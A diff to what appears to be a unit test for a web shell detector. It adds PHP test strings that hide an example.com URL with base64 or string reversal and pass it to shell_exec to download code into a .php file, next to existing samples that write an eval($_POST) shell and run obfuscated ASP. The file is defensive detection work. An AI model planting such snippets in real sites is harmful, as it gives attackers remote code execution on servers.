@@ -96,6 +96,12 @@ TEST(ShellDetector, DecodedDataReachingCode) {
         {"php", "<?php fputs(fopen('a.php', 'w'), '<?php eval($_POST[1]); ?>');", "php.request-to-eval"},
         {"php", "<?php $f = fopen('x.cgi', 'w'); fwrite($f, base64_decode('IyEvdXNyL2Jpbi9wZXJs'));",
          "php.decoded-script-written"},
+        {"php", "<?php shell_exec('curl -o a.php ' . base64_decode('aHR0cDovL2V4YW1wbGUuY29tL3g='));", "php.decoded-to-exec"},
+        {"php", "<?php function get($to, $from) { if (is_writable($to)) shell_exec('curl -o ' . $to . ' ' . $from); }\n"
+                "$u = strrev('/war/moc.elpmaxe//:ptth'); get(getcwd() . '/Cc.php', $u . 'Yx1');", "php.decoded-to-exec"},
+        // A header cleaned by strtr() before it goes into a command line decodes nothing.
+        {"php", "<?php function fetch($header, $url) { $h = strtr($header, '\"', ' ');\n"
+                "exec('curl -H \"' . $h . '\" ' . escapeshellcmd($url), $out); } fetch('Accept: x', 'http://example.com/');", ""},
         {"asp", "<% Execute(Chr(101) & Chr(120) & Chr(105) & Chr(116)) %>", "asp.decoded-to-execute"},
         {"asp", "<%\nFunction dc(s)\nFor i = 1 To Len(s): r = r & Chr(Asc(Mid(s, i, 1)) - 1): Next\ndc = r\nEnd Function\n"
                 "Execute dc(\"fyju\")\n%>", "asp.decoded-to-execute"},
